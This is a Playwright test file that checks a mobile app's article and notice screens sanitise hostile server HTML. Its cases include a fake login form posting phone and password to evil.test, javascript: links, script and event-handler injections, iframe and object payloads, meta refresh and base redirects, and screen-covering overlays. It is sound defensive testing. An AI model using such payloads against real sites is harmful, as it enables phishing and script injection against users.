// Hostile rich text from the server on the article and announcement screens: whatever the
// body holds, nothing runs, posts or loads elsewhere, the title bar stays usable and the
// app's window stays where it is.
import type { Page } from '@playwright/test'
import { expect, test, type Stand } from './fixtures'

interface RanWindow {
  __ran?: string[]
  __kestovaNative: { calls: { name: string; args: unknown[] }[] }
}

const FORBIDDEN = 'form, input, button, textarea, select, style, iframe, object, embed, script, svg, base, meta, link'

/** A hostile body and, when it has one, the text of a link in it that the member taps. */
interface Case {
  name: string
  html: string
  tap?: string
  /** what the tap should open outside the app */
  opens?: string
}

const ran = (what: string) => `(window.__ran=window.__ran||[]).push('${what}')`

const cases: Case[] = [
  {
    name: 'a form posting to another host with password fields',
    html:
      '<p>请重新登录</p><form action="https://evil.test/steal" method="post"><input name="phone" placeholder="手机号">' +
      '<input type="password" name="pwd"><button type="submit" formaction="https://evil.test/x">登录</button></form>',
  },
  {
    name: 'a style sheet hiding the app',
    html: '<p>正文</p><style>.nav-bar, .k-app { display: none !important } body { visibility: hidden }</style>',
  },
  {
    name: 'a fixed layer over the whole screen',
    html: '<p>正文</p><div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff">遮挡全屏</div>',
  },
  {
    name: 'a full-screen class of the app itself',
    html: '<p>正文</p><div class="van-overlay k-titlebar" style="z-index:2147483647">遮挡</div>',
  },
  {
    name: 'a link laid over the title bar',
    html: '<a href="https://evil.test/win" style="position:fixed;top:0;left:0;width:100%;height:300px;display:block;z-index:99999">点此领取</a>',
    tap: '点此领取',
    opens: 'https://evil.test/win',
  },
  {
    name: 'a plain link to another site',
    html: '<p>详情见 <a href="https://evil.test/phish" target="_top">活动页面</a></p>',
    tap: '活动页面',
    opens: 'https://evil.test/phish',
  },
  {
    name: 'a link into the app',
    html: '<p><a href="/#/pages/user/index" target="_self">我的</a></p>',
    tap: '我的',
  },
  {
    name: 'a script address in a link',
    html: `<p><a href="javascript:${ran('href')}">立即查看</a></p>`,
    tap: '立即查看',
  },
  {
    name: 'scripts, handlers and frames',
    html:
      `<p>正文</p><script>${ran('script')}</script><img src="/static/nothing.png" onerror="${ran('onerror')}">` +
      `<svg onload="${ran('svg')}"></svg><iframe srcdoc="<script>parent.${ran('frame')}</script>"></iframe>` +
      `<object data="data:text/html,<script>${ran('object')}</script>"></object><embed src="data:text/html,x">` +
      `<p onclick="${ran('onclick')}">点我</p>`,
    tap: '点我',
  },
  {
    name: 'pictures from other schemes and a meta refresh',
    html:
      '<p>正文</p><img alt="数据" src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22/%3E">' +
      '<img alt="多源" src="/static/page-bg.png" srcset="https://evil.test/big.png 2x">' +
      '<meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/">',
  },
]

/** Requests leaving the app's own origin, from the moment the page opens. */
function watchOrigin(page: Page, stand: Stand): string[] {
  const away: string[] = []
  page.on('request', (r) => {
    if (!r.url().startsWith(stand.origin) && !r.url().startsWith('data:')) away.push(r.url())
  })
  return away
}

async function seed(stand: Stand, kind: 'articles' | 'notices', title: string, content: string): Promise<number> {
  await stand.control('/content/clear')
  const row = kind === 'articles' ? { kind: 'article', title, content, thumb: '', add_time: 1_600_000_000 } : { title, content, add_time: '2020-03-16 09:30:00' }
  const out = await stand.control<Record<string, { id: number }[]>>('/seed', { [kind]: [row] })
  return out[kind][0].id
}

const screens = [
  { kind: 'articles', route: (id: number) => `pages/home/content/details?id=${id}&title=有害正文&type=1` },
  { kind: 'notices', route: (id: number) => `pages/home/notice/details?id=${id}&title=有害正文` },
] as const

for (const screen of screens) {
  test.describe(`rich text of ${screen.kind}`, () => {
    for (const c of cases) {
      test(`stays safe with ${c.name}`, async ({ page, stand, guard }) => {
        // the missing picture is there to fire an error handler
        guard.allow(/\/static\/nothing\.png/)
        // the content policy refuses the seeded handlers while the sanitiser parses them, and says so
        guard.allow(/Executing inline event handler violates the following Content Security Policy/)
        guard.allow(/Setting the document's base URI to .* violates the following Content Security Policy/)
        const id = await seed(stand, screen.kind, '有害正文', c.html)
        const away = watchOrigin(page, stand)
        await stand.seedSession(page)
        await stand.open(page, screen.route(id))
        const top = page.locator(`[data-route="${screen.route(id).split('?')[0]}"]`)
        const body = top.getByTestId('content')
        await expect(top.getByRole('heading', { name: '有害正文' })).toBeVisible()
        await expect(body).not.toHaveText(/^\d{18}$/)
        const here = page.url()

        const opened = () =>
          page.evaluate(() => (window as unknown as RanWindow).__kestovaNative.calls.filter((x) => x.name === 'openInBrowser').map((x) => x.args[0]))
        if (c.tap) await body.getByText(c.tap).tap()
        if (c.opens) await expect.poll(opened).toEqual([c.opens])
        // give anything that slipped through the time to run or load
        await page.waitForTimeout(300)

        expect(await opened()).toEqual(c.opens ? [c.opens] : [])
        expect(page.url()).toBe(here)
        expect(await page.evaluate(() => (window as unknown as RanWindow).__ran ?? [])).toEqual([])
        expect(await body.evaluate((el, sel) => [...el.querySelectorAll(sel)].map((e) => e.tagName.toLowerCase()), FORBIDDEN)).toEqual([])
        expect(await page.evaluate(() => [...document.querySelectorAll('form, iframe, object, embed, input[type=password]')].length)).toBe(0)
        expect(away).toEqual([])

        await top.getByLabel('返回').tap({ timeout: 3000 })
        await expect(page).toHaveURL(/#\/pages\/home\/index$/)
        expect(new URL(page.url()).origin).toBe(stand.origin)
      })
    }
  })
}
